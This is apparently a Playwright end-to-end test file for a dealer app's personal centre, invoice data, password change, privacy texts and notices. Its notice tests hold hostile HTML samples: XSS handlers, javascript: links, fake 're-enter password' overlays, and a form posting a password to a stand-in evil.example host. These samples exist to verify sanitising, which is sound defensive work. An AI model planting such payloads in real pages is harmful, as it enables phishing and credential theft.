/*
 * Drives a browser against a mock backend and checks both what the screen shows and which requests
 * arrived. The tests sign in through the login form, then helper functions tap their way to the
 * page under test. Opened pages stay stacked in the document as elements with data-route, so the
 * helpers look inside one route or take the last visible one. The backend object links a test with
 * the app: forced replies replace its answers, recorded requests are counted, and its database can
 * be read or changed. A forced reply has to be in place before the tap or load that asks for it.
 */
import type { MockBackend } from '@mock/backend';
import { NOTICE_ATTACHMENT_PATH, profileDb } from '@mock/handlers/profile';
import { sessionDb } from '@mock/handlers/session';
import type { Page } from '@playwright/test';
import { expect, seedStorage, test } from './fixtures';

// The dealer's personal pages, walked from the home screen: the personal centre, invoice data,
// password change, legal texts and logout; the notices with their details and attachments.

const CONSENTED = {
  'CapacitorStorage.com.vemla.dealer.version.info.key': '1.2.0',
  'CapacitorStorage.com.vemla.dealer.launch.info.key': 'false',
};
/** The test environment, chosen earlier in the debug overlay. */
const TEST_ENVIRONMENT = { 'CapacitorStorage.target.key': '1' };

/**
 * Needs the login page on screen and returns right after the tap, without waiting for an outcome.
 * That lets the same helper serve a login that succeeds and one that is refused; the caller waits
 * for the home page or for the message.
 */
async function login(page: Page, password = '123456') {
  await page.getByPlaceholder('公司账号').fill('dealer01');
  await page.getByPlaceholder('密码(6~12)').fill(password);
  await page.getByRole('button', { name: '登录', exact: true }).click();
}

/**
 * Seeds the storage before the first navigation, so the entries are there when the app starts. The
 * extra entries are spread last and win over the consent entries on an equal key. It returns once
 * the home page is visible, so callers can tap there at once.
 */
async function loginAsDealer(page: Page, extra: Record<string, string> = {}) {
  await seedStorage(page, { ...CONSENTED, ...extra });
  await page.goto('/');
  await login(page);
  await expect(page.getByTestId('home-page')).toBeVisible();
}

const about = (page: Page) => page.locator('[data-route="/about"]');
/**
 * Playwright counts an element as visible even when another one covers it, so a page lower in the
 * stack can match too. The last match in document order is taken as the page on top.
 */
const topPage = (page: Page) => page.locator('[data-route]:visible').last();
/**
 * Returns the promise of a retrying assertion, so callers must await it. It also passes when the
 * overlay has not come up yet, which is why some tests first wait for the request to arrive.
 */
const overlayGone = (page: Page) => expect(page.getByTestId('loading-overlay')).toHaveCount(0);
const toast = (page: Page, text: string) => page.getByText(text, { exact: true });

async function openAbout(page: Page) {
  await page.getByTestId('home-page').getByText('个人中心').click();
  await expect(about(page).getByTestId('about-page')).toBeVisible();
}

/**
 * Looks for the arrow inside the top page, because a page below can hold an app bar with the same
 * button and a click on two matches fails.
 */
async function back(page: Page) {
  await topPage(page).getByTestId('app-bar').getByRole('button', { name: '返回' }).click();
}

test.describe('personal centre', () => {
  test('production: the two cards without a version row, and the logout', async ({ page, backend }) => {
    await loginAsDealer(page);
    // Waits until the home screen's load has reached the backend. Without this the centre could
    // open first, and the count of one further down would no longer show that the centre reused
    // the loaded record.
    await expect.poll(() => backend.requestsTo('/profile/invoice').length).toBe(1);
    await openAbout(page);
    const rows = about(page).getByRole('button');
    // Given an array, toHaveText compares the number of buttons and their order as well as the
    // texts, so one button more, fewer or moved makes this fail.
    await expect(rows).toHaveText([
      '',
      '开票信息',
      '财务信息',
      '修改密码',
      '我的订单',
      '用户隐私政策',
      '用户隐私协议',
      '退出登录',
    ]);
    await expect(about(page).getByText('退出登录')).toHaveCSS('color', 'rgb(214, 0, 28)');
    // The home screen had the record already: no second load.
    expect(backend.requestsTo('/profile/invoice')).toHaveLength(1);
    await page.screenshot({ path: 'screenshots/profile-about.png' });
  });

  test('test environment: the version row with version, build and two blanks', async ({ page, backend }) => {
    // Naming the fixture in the parameters is what asks Playwright to set it up for this test. The
    // void expression just marks the variable as used, since nothing here reads it.
    void backend;
    await loginAsDealer(page, TEST_ENVIRONMENT);
    await openAbout(page);
    await expect(about(page).getByTestId('version-text')).toHaveText('1.2.0(1)  ', { useInnerText: false });
    // The version row is inert: after the tap the navigator still holds two pages, the home screen
    // and the centre.
    await about(page).getByText('版本').click();
    await expect(about(page)).toBeVisible();
    await expect(page.locator('[data-route]')).toHaveCount(2);
    await page.screenshot({ path: 'screenshots/profile-about-test-env.png' });
  });

  test('each row opens its page, and the back arrow returns to the centre', async ({ page, backend }) => {
    void backend;
    await loginAsDealer(page);
    await openAbout(page);
    // Pairs the text of a row with the title expected in the app bar, as the two can differ: 我的订单
    // opens a page titled 常规订单. The invoice row is left out because it depends on a loaded record
    // and has its own tests below.
    for (const [row, title] of [
      ['财务信息', '财务信息'],
      ['修改密码', '修改密码'],
      ['我的订单', '常规订单'],
      ['用户隐私政策', '用户隐私政策'],
      ['用户隐私协议', '用户隐私协议'],
    ] as const) {
      await about(page).getByText(row, { exact: true }).click();
      await expect(topPage(page).getByTestId('app-bar')).toContainText(title);
      await back(page);
      await expect(about(page)).toBeVisible();
    }
  });

  test('"退出登录" logs out at once and shows the login page', async ({ page, backend }) => {
    void backend;
    await loginAsDealer(page);
    await openAbout(page);
    await about(page).getByText('退出登录').click();
    await expect(page.getByTestId('login-page')).toBeVisible();
    // A count of one means that the home screen and the centre were taken off the stack, not
    // merely covered by the login page. The missing dialog shows that no question was asked first.
    await expect(page.locator('[data-route]')).toHaveCount(1);
    await expect(page.locator('[data-dialog]')).toHaveCount(0);
  });
});

test.describe('invoice data', () => {
  test('opens from the centre with the record the home screen loaded', async ({ page, backend }) => {
    await loginAsDealer(page);
    await expect.poll(() => backend.requestsTo('/profile/invoice').length).toBe(1);
    await openAbout(page);
    await about(page).getByText('开票信息').click();
    const invoice = page.locator('[data-route="/account/about/invoice"]');
    await expect(invoice.getByTestId('app-bar')).toContainText('开票信息');
    // A row's label and value are separate elements whose texts run together here without a space,
    // so the expected strings join them too.
    await expect(invoice.getByTestId('invoice-row')).toHaveText([
      '企业名称上海澜栖玩具贸易有限公司',
      '统一社会信用代码91310115MA1H7XYZ3K',
      '联系电话021-58881234',
      '开户银行招商银行上海张江支行',
      '银行账号6214 8301 2345 6789',
      '公司地址上海市浦东新区张江路88号3楼',
    ]);
    await expect(invoice.getByText('审核通过')).toBeVisible();
    expect(backend.requestsTo('/profile/invoice')).toHaveLength(1);
    await page.screenshot({ path: 'screenshots/profile-invoice.png' });
  });

  test('a long address is cut after three lines; empty texts leave the value blank', async ({
    page,
    backend,
  }) => {
    // The address has 21 characters, so six repeats give 126, enough to overflow three lines of
    // the value column.
    const address = '上海市浦东新区张江高科技园区碧波路690号'.repeat(6);
    // Forced for as long as the test runs, so a further load would get the same record. The null
    // title is the empty value checked below: its row must show the label alone.
    backend.forceAlways('GET', '/profile/invoice', {
      body: { ...invoiceRecord(), title: null, address, bankName: '' },
    });
    await loginAsDealer(page);
    await expect.poll(() => backend.requestsTo('/profile/invoice').length).toBe(1);
    await openAbout(page);
    await about(page).getByText('开票信息').click();
    const invoice = page.locator('[data-route="/account/about/invoice"]');
    const rows = invoice.getByTestId('invoice-row');
    await expect(rows.nth(0)).toHaveText('企业名称');
    const value = rows.nth(5).locator('span').last();
    // Derives the number of lines from the rendered height divided by the line height, so 60 units
    // at a line height of 20 would give 3. Rounding absorbs fractions of a pixel. The division
    // needs a computed line height in pixels; the keyword "normal" would turn into NaN.
    const lines = await value.evaluate((el) => {
      const style = getComputedStyle(el);
      return Math.round(el.getBoundingClientRect().height / Number.parseFloat(style.lineHeight));
    });
    expect(lines).toBe(3);
    // Three lines alone could also be a text that just fits. Content taller than the box proves
    // that something was cut off.
    expect(await value.evaluate((el) => el.scrollHeight > el.clientHeight)).toBe(true);
    await page.screenshot({ path: 'screenshots/profile-invoice-long.png' });
  });

  test('a failed load toasts even unasked; a tap retries under the overlay and opens on success', async ({
    page,
    backend,
  }) => {
    // The home screen's load and the centre's preload fail, and so does the first tap.
    backend.force(
      'GET',
      '/profile/invoice',
      { status: 500, body: { error_code: 50000, message: '服务繁忙' } },
      3,
    );
    await loginAsDealer(page);
    // The polls walk through the counted failures one at a time: request 1 is the home screen's
    // load, request 2 the centre's preload, request 3 the first tap. The three forced replies are
    // then used up, so request 4, from the second tap, gets the mock's own record and opens the
    // page.
    await expect.poll(() => backend.requestsTo('/profile/invoice').length).toBe(1);
    await openAbout(page);
    await expect(toast(page, '服务繁忙')).toBeVisible();
    await expect.poll(() => backend.requestsTo('/profile/invoice').length).toBe(2);
    await about(page).getByText('开票信息').click();
    await expect.poll(() => backend.requestsTo('/profile/invoice').length).toBe(3);
    // The overlay has to be gone before the absence of the page means anything; while the load is
    // still running the count would be zero in either case. It would also lie over the row for the
    // next tap.
    await overlayGone(page);
    await expect(page.locator('[data-route="/account/about/invoice"]')).toHaveCount(0);
    await about(page).getByText('开票信息').click();
    await expect(page.locator('[data-route="/account/about/invoice"]')).toBeVisible();
    expect(backend.requestsTo('/profile/invoice')).toHaveLength(4);
  });

  test('a record without "ip" does not open the page', async ({ page, backend }) => {
    // JSON drops a key whose value is undefined, so the reply lacks "ip" altogether instead of
    // carrying a null.
    backend.forceAlways('GET', '/profile/invoice', { body: { ...invoiceRecord(), ip: undefined } });
    await loginAsDealer(page);
    await openAbout(page);
    await about(page).getByText('开票信息').click();
    // The pattern must keep the spelling InvioceItem, because that is the name the app puts into
    // its message.
    await expect(page.getByText(/InvioceItem cannot be decoded/)).toBeVisible();
    await overlayGone(page);
    await expect(page.locator('[data-route="/account/about/invoice"]')).toHaveCount(0);
  });
});

/**
 * Builds a new complete record on each call, so a test can spread it and change a single field
 * without touching another test's data. As a function declaration it is hoisted and can be used by
 * the tests above it.
 */
function invoiceRecord() {
  return {
    agentId: 1001,
    title: '上海澜栖玩具贸易有限公司',
    type: 1,
    address: '上海市浦东新区张江路88号3楼',
    isDefault: 1,
    taxNumber: '91310115MA1H7XYZ3K',
    bankName: '招商银行上海张江支行',
    bankAccount: '6214 8301 2345 6789',
    phone: '021-58881234',
    created: 1704067200,
    id: 31,
    ip: '10.0.8.15',
    updated: 1717200000,
    adminId: 2,
  };
}

test.describe('password change', () => {
  const passwordPage = (page: Page) => page.getByTestId('password-page');
  // Finds an input by its data-key attribute, which does not depend on the placeholder or on the
  // order of the fields.
  const field = (page: Page, key: string) => passwordPage(page).locator(`[data-key="${key}"]`);
  const save = (page: Page) => passwordPage(page).getByRole('button', { name: '保存' });

  async function openPassword(page: Page) {
    await openAbout(page);
    await about(page).getByText('修改密码').click();
    await expect(passwordPage(page)).toBeVisible();
  }

  // Fill replaces what a field already holds, so this can be called repeatedly on the same page
  // without clearing it first.
  async function type(page: Page, curr: string, next: string, recu: string) {
    await field(page, 'Input.pass.old').fill(curr);
    await field(page, 'Input.pass.new').fill(next);
    await field(page, 'Input.pass.recu').fill(recu);
  }

  test('checks the inputs as they are typed and refuses before sending', async ({ page, backend }) => {
    await loginAsDealer(page);
    await openPassword(page);
    await expect(field(page, 'Input.pass.old')).toBeFocused();
    await expect(field(page, 'Input.pass.old')).toHaveAttribute('type', 'password');
    await expect(field(page, 'Input.pass.old')).toHaveAttribute('placeholder', '请输入当前密码(6~12)');
    await expect(save(page)).toHaveCSS('background-color', 'rgb(200, 200, 200)');
    await page.screenshot({ path: 'screenshots/profile-password.png' });

    // A thirteenth character cannot be entered.
    await field(page, 'Input.pass.new').pressSequentially('abcdefghijklm');
    await expect(field(page, 'Input.pass.new')).toHaveValue('abcdefghijkl');

    // Each case breaks one rule so that the toast tells which check answered. In the first the
    // current password has 5 characters while the new pair is fine; in the second the pair differs
    // in its last digit; in the third the pair matches but has 5 characters, below the minimum of
    // 6.
    for (const [curr, next, recu, text] of [
      ['12345', '654321', '654321', '请检查当前密码是否正确'],
      ['123456', '654321', '654320', '新密码不一致, 请检查!'],
      ['123456', '65432', '65432', '请检查新密码是否正确'],
    ] as const) {
      await type(page, curr, next, recu);
      await save(page).click();
      await expect(toast(page, text)).toBeVisible();
    }
    // Three taps on the button and no request: the refusals above came from the app itself, not
    // from the server.
    expect(backend.requestsTo('/profile/password')).toHaveLength(0);

    // The repetition typed first turns valid once the new password catches up.
    await field(page, 'Input.pass.new').fill('');
    // The current password is still 123456 from the last case, so the two new fields alone decide.
    // Here the repetition stands against an empty new password; after the next line both hold
    // 7654321, 7 characters long, and the button must turn from grey to red. This fails if the
    // pair is compared only when the repetition changes.
    await field(page, 'Input.pass.recu').fill('7654321');
    await field(page, 'Input.pass.new').fill('7654321');
    await expect(save(page)).toHaveCSS('background-color', 'rgb(214, 0, 28)');
    await page.screenshot({ path: 'screenshots/profile-password-filled.png' });
  });

  test('a refusal shows the server message and keeps the dealer and the inputs', async ({
    page,
    backend,
  }) => {
    await loginAsDealer(page);
    await openPassword(page);
    // Six characters pass the app's own length check, so it is the server that refuses this
    // password. That is why one request is expected below, unlike in the test above.
    await type(page, '000000', '654321', '654321');
    await save(page).click();
    await expect(page.getByRole('status')).toContainText('当前密码错误');
    await page.screenshot({ path: 'screenshots/profile-password-refused.png' });
    await overlayGone(page);
    await expect(field(page, 'Input.pass.old')).toHaveValue('000000');
    await expect(passwordPage(page)).toBeVisible();
    expect(backend.requestsTo('/profile/password')).toHaveLength(1);
  });

  test('success logs out; the new password logs in and the old one no longer does', async ({
    page,
    backend,
  }) => {
    await loginAsDealer(page);
    await openPassword(page);
    await type(page, '123456', 'n3wPass', 'n3wPass');
    // The overlay takes the second tap: one request.
    backend.force('POST', '/profile/password', { body: { message: '密码修改成功' }, delay: 800 });
    await save(page).click();
    // Force skips Playwright's wait for the button to be uncovered. A normal click would hold back
    // until the overlay had gone and would not be a second tap during the running request.
    await save(page).click({ force: true });
    await expect(page.getByTestId('login-page')).toBeVisible();
    await expect(toast(page, '密码修改成功,请重新登录.')).toBeVisible();
    await page.screenshot({ path: 'screenshots/profile-password-done.png' });
    const sent = backend.requestsTo('/profile/password');
    expect(sent).toHaveLength(1);
    // The repetition is sent along as a field of its own. The comparison is exact, so an
    // additional form field would fail it.
    expect(sent[0].form).toEqual({
      password: '123456',
      password_new: 'n3wPass',
      password_confirm: 'n3wPass',
    });
    // The forced reply stood in for the server's: let it take the change, as it would have.
    sessionDb(backend.db).dealers[0].password = 'n3wPass';

    await login(page, '123456');
    await expect(page.getByRole('status')).toContainText('账号或密码错误');
    // The refused login must be finished before the next attempt, otherwise the overlay could
    // still cover the login button. The second call then overwrites the old password in the field.
    await overlayGone(page);
    await login(page, 'n3wPass');
    await expect(page.getByTestId('home-page')).toBeVisible();
  });

  test('the real back end takes the change and the next login needs the new password', async ({
    page,
    backend,
  }) => {
    await loginAsDealer(page);
    await openPassword(page);
    await type(page, '123456', '246810', '246810');
    await save(page).click();
    await expect(page.getByTestId('login-page')).toBeVisible();
    // No reply is forced in this test, so the mock handles the change itself and notes the
    // account. One entry in the list means that the change was carried out once.
    expect(profileDb(backend.db, '').passwordChanges).toEqual(['dealer01']);
    await login(page, '246810');
    await expect(page.getByTestId('home-page')).toBeVisible();
  });

  test('a tap beside the fields closes the keyboard', async ({ page, backend }) => {
    void backend;
    await loginAsDealer(page);
    await openPassword(page);
    // Checked before the tap, because a field that had no focus in the first place would make the
    // final assertion pass without proving anything.
    await expect(field(page, 'Input.pass.old')).toBeFocused();
    // Several elements on the page may carry this text, and a click on more than one match fails,
    // so the last one is picked as the spot beside the fields.
    await passwordPage(page).getByText('修改密码', { exact: true }).last().click();
    await expect(field(page, 'Input.pass.old')).not.toBeFocused();
  });
});

test.describe('privacy texts', () => {
  // Registers one test for each text. The two samples come from its beginning and from its end, so
  // a text that was cut short would fail on the second.
  for (const [row, first, last] of [
    ['用户隐私政策', '《澜栖蒲易订》隐私政策', '（十）本政策的修订'],
    ['用户隐私协议', '欢迎您使用“澜栖蒲易订”软件及相关服务！', '10.4 本协议条款'],
  ] as const) {
    test(`"${row}" shows its text, which scrolls to its last line`, async ({ page, backend }) => {
      void backend;
      await loginAsDealer(page);
      await openAbout(page);
      await about(page).getByText(row, { exact: true }).click();
      const privacy = topPage(page).getByTestId('privacy-page');
      await expect(privacy.getByTestId('app-bar')).toContainText(row);
      const text = privacy.getByTestId('privacy-text');
      await expect(text).toContainText(first);
      await expect(text).toContainText(last);
      await page.screenshot({
        path: `screenshots/profile-privacy-${row === '用户隐私政策' ? 'policy' : 'agreement'}.png`,
      });
      // The parent element is the one that scrolls. Its scrollHeight is more than the largest
      // possible offset, and the browser clamps it to the end.
      await text.evaluate((el) => el.parentElement?.scrollTo(0, el.parentElement.scrollHeight));
      const box = await text.boundingBox();
      expect(box).not.toBeNull();
      // The text ends 32 units above the bottom edge (no inset in the browser).
      const bottom = (box?.y ?? 0) + (box?.height ?? 0);
      // The box is measured in viewport coordinates and 667 stands for the bottom edge, so a text
      // ending at 635 gives 32. With zero digits toBeCloseTo accepts a difference below 0.5. The
      // fallbacks to 0 above satisfy the type checker, as a null box has already failed.
      expect(667 - bottom).toBeCloseTo(32, 0);
      await page.screenshot({
        path: `screenshots/profile-privacy-${row === '用户隐私政策' ? 'policy' : 'agreement'}-end.png`,
      });
    });
  }
});

test.describe('notices', () => {
  const list = (page: Page) => page.locator('[data-route="/account/notice"]');
  const detailPage = (page: Page) => page.getByTestId('notice-detail-page');

  // The list is loaded when this page opens, not at login. A forced reply for "/notice" can
  // therefore be set after loginAsDealer, but must be set before this call.
  async function openNotices(page: Page) {
    await page.getByTestId('home-page').getByText('公告').click();
    await expect(list(page).getByTestId('notice-page')).toBeVisible();
  }

  test('lists the notices with author and date; the last row has no divider', async ({ page, backend }) => {
    await loginAsDealer(page);
    await openNotices(page);
    const rows = list(page).getByTestId('notice-row');
    await expect(rows).toHaveCount(4);
    await expect(rows.nth(0)).toHaveText('2025年春节放假及发货安排通知运营部2025/01/20');
    // Written in milliseconds by the back office, shown like the others.
    await expect(rows.nth(1)).toHaveText('关于调整部分产品出厂价格的通知销售管理部2025/01/08');
    await expect(rows.nth(2)).toContainText('2024/12/26');
    // Three rows with one divider and the fourth without: dividers stand between rows, not after
    // the last.
    for (const i of [0, 1, 2]) await expect(rows.nth(i).getByRole('separator')).toHaveCount(1);
    await expect(rows.nth(3).getByRole('separator')).toHaveCount(0);
    expect(backend.requestsTo('/notice')).toHaveLength(1);
    await page.screenshot({ path: 'screenshots/notices-list.png' });
  });

  test('a notice opens with its body, picture, table and attachments', async ({ page, context, backend }) => {
    await loginAsDealer(page);
    await openNotices(page);
    await list(page).getByTestId('notice-row').first().click();
    await expect(detailPage(page)).toBeVisible();
    // The id travels twice, in the path and as a query parameter, and the query may hold nothing
    // else.
    expect(backend.requestsTo('/notice/12')[0].query).toEqual({ id: '12' });
    await expect(detailPage(page).getByTestId('app-bar')).toContainText('公告详情');
    const body = detailPage(page).getByTestId('notice-content');
    await expect(body.locator('table tr')).toHaveCount(4);
    // Complete is also true for a picture that failed to load, so the natural width is checked
    // next; it stays 0 unless the picture was decoded. Waiting for complete first keeps that width
    // from being read too early.
    await expect(body.locator('img')).toHaveJSProperty('complete', true);
    expect(
      await body.locator('img').evaluate((img) => (img as HTMLImageElement).naturalWidth),
    ).toBeGreaterThan(0);
    const files = detailPage(page).getByTestId('notice-file');
    await expect(files).toHaveText(['2025年春节物流安排.pdf', '订货会政策.pdf']);
    const box = await detailPage(page).getByTestId('notice-files').boundingBox();
    // The box without attachments measures 20 in the next test, which leaves 50 for the two files
    // here, or 25 for each. A change to the row height or the padding has to be made in both
    // tests.
    expect(box?.height).toBeCloseTo(70, 0);
    await page.screenshot({ path: 'screenshots/notices-detail.png' });
    await detailPage(page).getByTestId('notice-files').scrollIntoViewIfNeeded();
    await page.screenshot({ path: 'screenshots/notices-detail-files.png' });

    // An attachment opens in the browser; a link inside the body does not react.
    await context.route(`**${NOTICE_ATTACHMENT_PATH}`, (r) =>
      r.fulfill({ contentType: 'application/pdf', body: '%PDF-1.4' }),
    );
    // The wait for the new page starts together with the click, since a page that opened before
    // anyone listened would be missed. The route above is set on the context and not on the page,
    // so that it also covers the request of the newly opened page.
    const [opened] = await Promise.all([context.waitForEvent('page'), files.first().click()]);
    expect(opened.url()).toContain(NOTICE_ATTACHMENT_PATH);
    // Closed again so that the count of one page below can show that the link in the body opened
    // none.
    await opened.close();
    await body.getByText('官网公告').click();
    await expect(detailPage(page)).toBeVisible();
    expect(context.pages()).toHaveLength(1);

    await back(page);
    await expect(list(page).getByTestId('notice-page')).toBeVisible();
    // The list does not load again when it shows again.
    expect(backend.requestsTo('/notice')).toHaveLength(1);
  });

  test('a notice without attachments keeps the empty grey box', async ({ page, backend }) => {
    void backend;
    await loginAsDealer(page);
    await openNotices(page);
    // The second notice in the mock's data has no attachments.
    await list(page).getByTestId('notice-row').nth(1).click();
    const box = await detailPage(page).getByTestId('notice-files').boundingBox();
    expect(box?.height).toBeCloseTo(20, 0);
    await expect(detailPage(page).getByTestId('notice-file')).toHaveCount(0);
  });

  test('script in a notice body never runs', async ({ page, backend, policyViolations }) => {
    await loginAsDealer(page);
    const ran: string[] = [];
    // An alert from the notice would arrive here as a dialog event. Its message is noted for the
    // final check, and it is dismissed because Playwright leaves a page blocked while a
    // listened-to dialog stays open.
    page.on('dialog', (d) => {
      ran.push(d.message());
      void d.dismiss();
    });
    // Starts from the stored notice and replaces just the attachments and the content, so the rest
    // of the record still decodes and the page opens as usual.
    backend.force('GET', '/notice/12', {
      body: {
        ...profileDb(backend.db, '').notices[0],
        fileList: [{ filename: '危险附件', fileurl: 'javascript:alert("file")' }],
        content:
          '<p>正文</p><img src="x" onerror="alert(\'img\')"><script>alert("script")</script>' +
          '<a href="javascript:alert(\'link\')">点这里</a><style>body{display:none}</style>' +
          '<form action="https://evil.example"><button>提交</button></form>',
      },
    });
    await openNotices(page);
    await list(page).getByTestId('notice-row').first().click();
    await expect(detailPage(page)).toBeVisible();
    await detailPage(page).getByText('点这里').click();
    await detailPage(page).getByTestId('notice-file').click();
    await expect(detailPage(page).getByText('正文')).toBeVisible();
    // Covers more than script: the style element would have hidden the whole page with
    // display:none, and a form or button could submit something.
    await expect(
      detailPage(page).getByTestId('notice-content').locator('script, style, form, button'),
    ).toHaveCount(0);
    await expect(page.getByTestId('home-page')).toBeAttached();
    expect(ran).toEqual([]);
    expect(page.context().pages()).toHaveLength(1);
    // Chromium refuses (and reports) the handler already when the sanitiser parses the body.
    await policyViolations.expectRefused(['script-src-attr inline']);
  });

  // Hostile bodies: each tries to cover the app (a fake "请重新输入密码" screen), to carry the
  // web view away on a tap, or to fetch from a host of its own. The third column: what the content
  // policy refuses, and Chromium reports, already when the sanitiser parses the body.
  const EVIL = 'https://evil.example';
  // The label becomes part of the test's title, so it has to be unique; the first one is also
  // compared by text further down. The data-hostile attribute marks the element that the tapping
  // loop should find if it survives. An entry whose parsing makes Chromium report a refusal must
  // list that report in the third column.
  const HOSTILE_NOTICES: [string, string, string[]?][] = [
    [
      'a full-screen fixed layer',
      `<div data-hostile style="position:fixed;top:0;left:0;right:0;bottom:0;z-index:2147483647;background:#fff;font-size:24px">请重新输入密码<br><a href="${EVIL}/phish">确定</a></div>`,
    ],
    [
      'an absolute layer pulled over the app bar',
      '<div data-hostile style="position:absolute;top:-400px;left:0;width:375px;height:2000px;z-index:9999;background:#fff">请重新输入密码</div>',
    ],
    [
      'a layer moved up by margins and a transform',
      '<div data-hostile style="margin-top:-600px;transform:translateY(-300px);height:1500px;background:#fff">请重新输入密码</div>',
    ],
    [
      'a sticky layer',
      '<div data-hostile style="position:sticky;top:-200px;z-index:9999;height:900px;background:#fff">请重新输入密码</div>',
    ],
    [
      "the app's own full-screen mask",
      '<div data-hostile class="adm-mask" style="background:#fff">请重新输入密码</div>',
    ],
    [
      'an open dialog',
      '<dialog open data-hostile style="position:fixed;inset:0;z-index:9999;width:100vw;height:100vh">请重新输入密码</dialog>',
    ],
    [
      'an image map over the picture',
      `<img data-hostile src="https://dealer-api.vemla.example/static/notice/spring-festival.svg" width="340" height="300" usemap="#m"><map name="m"><area shape="rect" coords="0,0,340,300" href="${EVIL}/map"></map>`,
    ],
    [
      'an svg link',
      `<svg data-hostile width="340" height="200"><a href="${EVIL}/svg"><rect width="340" height="200" fill="#d6001c"/></a></svg>`,
    ],
    [
      'an svg xlink with a layer',
      `<svg data-hostile width="340" height="200" style="position:fixed;top:0;left:0;z-index:9999"><a xlink:href="${EVIL}/xlink"><rect width="340" height="200"/></a></svg>`,
    ],
    [
      'a form',
      `<form action="${EVIL}/steal" method="post"><input name="password" value="123456"><button data-hostile>确定</button></form>`,
    ],
    [
      'a form inside svg',
      `<svg width="340" height="120"><foreignObject width="340" height="120"><form action="${EVIL}/steal"><button data-hostile>确定</button></form></foreignObject></svg>`,
    ],
    [
      'remote style sheets',
      `<style>@import url(${EVIL}/a.css); body{background:url(${EVIL}/b.png)}</style><link rel="stylesheet" href="${EVIL}/c.css"><link rel="prefetch" href="${EVIL}/d"><p data-hostile>正文</p>`,
    ],
    [
      'remote pictures in styles',
      `<p data-hostile style="background-image:url(${EVIL}/e.png);list-style-image:url(${EVIL}/f.png);border:10px solid;border-image:url(${EVIL}/g.png) 30;cursor:url(${EVIL}/h.cur),auto;mask-image:url(${EVIL}/i.svg)">正文</p><table background="${EVIL}/j.png"><tr><td style="background:url(${EVIL}/k.png)">表</td></tr></table>`,
    ],
    [
      'a refresh and a base address',
      `<meta http-equiv="refresh" content="0;url=${EVIL}/refresh"><base href="${EVIL}/"><a data-hostile href="relative">相对链接</a>`,
      [`base-uri ${EVIL}/`],
    ],
    ['a plain link', `<a data-hostile href="${EVIL}/link">点击查看</a>`],
  ];

  for (const [label, content, refused] of HOSTILE_NOTICES) {
    test(`a notice body with ${label} stays inside its box and goes nowhere`, async ({
      page,
      backend,
      policyViolations,
    }) => {
      await loginAsDealer(page);
      // Collects the hosts the app may talk to: its own page and the dealer, admin and manager
      // hosts of both environments. The set folds equal hosts into one.
      const ownHosts = new Set(
        [page.url()]
          .concat([backend.urls.pro, backend.urls.test].flatMap((e) => [e.dealer, e.admin, e.manager]))
          .map((u) => new URL(u).host),
      );
      const remote: string[] = [];
      // Registered before the notice opens, so its first fetch is seen. Addresses such as data:
      // and blob: are skipped, since they do not leave the browser.
      page.on('request', (r) => {
        const url = new URL(r.url());
        if (url.protocol.startsWith('http') && !ownHosts.has(url.host)) remote.push(r.url());
      });
      // Aborted requests still raise the request event, so a fetch is recorded above even though
      // it gets no answer.
      await page.route(`${EVIL}/**`, (r) => r.abort());
      const notice = profileDb(backend.db, '').notices[0];
      backend.force('GET', '/notice/12', { body: { ...notice, content } });
      await openNotices(page);
      await list(page).getByTestId('notice-row').first().click();
      const detail = detailPage(page);
      await expect(detail).toBeVisible();
      const body = detail.getByTestId('notice-content');
      await expect(body).toBeVisible();
      // Taken after the detail page has opened, so that the comparison at the end covers just what
      // the taps below cause.
      const start = page.url();

      // Nothing of the body is drawn over the app bar or the notice's own title.
      const bar = await detail.getByTestId('app-bar').boundingBox();
      const title = await detail.getByText(notice.title).boundingBox();
      if (!bar || !title) throw new Error('no app bar or title');
      // Five points spread across the bar at half its height, and a sixth at the middle of the
      // title. One point would miss a layer that covers only part of the bar.
      const points = [20, 120, 187, 260, 355].map((x) => [x, bar.y + bar.height / 2]);
      points.push([title.x + title.width / 2, title.y + title.height / 2]);
      // Asks the browser which element is topmost at each point and whether it belongs to the
      // notice body. Being visible would not be enough as a check, because a covered app bar still
      // counts as visible.
      const owners = await page.evaluate(
        (pts) =>
          pts.map(([x, y]) => {
            const hit = document.elementFromPoint(x, y);
            return hit?.closest('[data-testid="notice-content"]') ? 'notice body' : 'app';
          }),
        points,
      );
      expect(owners).toEqual(points.map(() => 'app'));
      if (label === 'a full-screen fixed layer') {
        await page.screenshot({ path: 'test-results/notice-hostile-fixed.png' });
      }

      // A tap on whatever the body shows goes nowhere.
      const targets = body.locator('a, img, svg, button, [data-hostile]');
      // The count is read again on each pass, as a tap may change what the body holds. Hidden
      // elements are skipped, since a forced click on one would fail.
      for (let i = 0; i < (await targets.count()); i++) {
        const target = targets.nth(i);
        // Forced: a tap lands on whatever is on top there, as a finger's would.
        if (await target.isVisible()) await target.click({ force: true });
      }
      const box = await body.boundingBox();
      if (!box) throw new Error('no body');
      // Taps the middle of the body, but at most 150 units below its top: a body 200 high is hit
      // at 100, one 2000 high at 150. This reaches areas that the list of targets does not name.
      await page.mouse.click(box.x + box.width / 2, box.y + Math.min(box.height / 2, 150));
      await page.mouse.click(187, 400);
      // A navigation or a fetch would have started by now; nothing is expected to happen.
      await page.waitForTimeout(500);
      expect(page.url()).toBe(start);
      await expect(detail).toBeVisible();
      expect(page.context().pages()).toHaveLength(1);
      expect(remote).toEqual([]);
      await expect(detail.getByTestId('app-bar').getByRole('button', { name: '返回' })).toBeVisible();
      // Only entries with a third column expect a report; for the others the value is undefined
      // and this step is left out.
      if (refused) await policyViolations.expectRefused(refused);
    });
  }

  test('a failed detail leaves the dealer on the list without a message', async ({ page, backend }) => {
    await loginAsDealer(page);
    backend.force('GET', '/notice/12', { status: 500, body: { error_code: 50000, message: '服务繁忙' } });
    await openNotices(page);
    await list(page).getByTestId('notice-row').first().click();
    // Waits for the request first. The overlay check alone could pass before the tap had started
    // the load, and the two absences below would then prove nothing.
    await expect.poll(() => backend.requestsTo('/notice/12').length).toBe(1);
    await overlayGone(page);
    await expect(detailPage(page)).toHaveCount(0);
    await expect(page.getByText('服务繁忙')).toHaveCount(0);
    // A second tap tries again.
    await list(page).getByTestId('notice-row').first().click();
    await expect(detailPage(page)).toBeVisible();
  });

  // Four replies that must end in the same empty page: a valid empty list, a wrong shape, a row
  // that lacks a field and an error status. The app draws no line between "nothing there" and
  // "could not be read".
  for (const [label, reply] of [
    ['an empty list', { body: [] }],
    ['an object instead of a list', { body: { data: [] } }],
    ['a row without its author', { body: [{ id: 1, title: '通知', created: 1737338400 }] }],
    ['a refusal', { status: 500, body: { error_code: 50000, message: '服务繁忙' } }],
  ] as const) {
    test(`${label} shows "没有公告"`, async ({ page, backend }) => {
      await loginAsDealer(page);
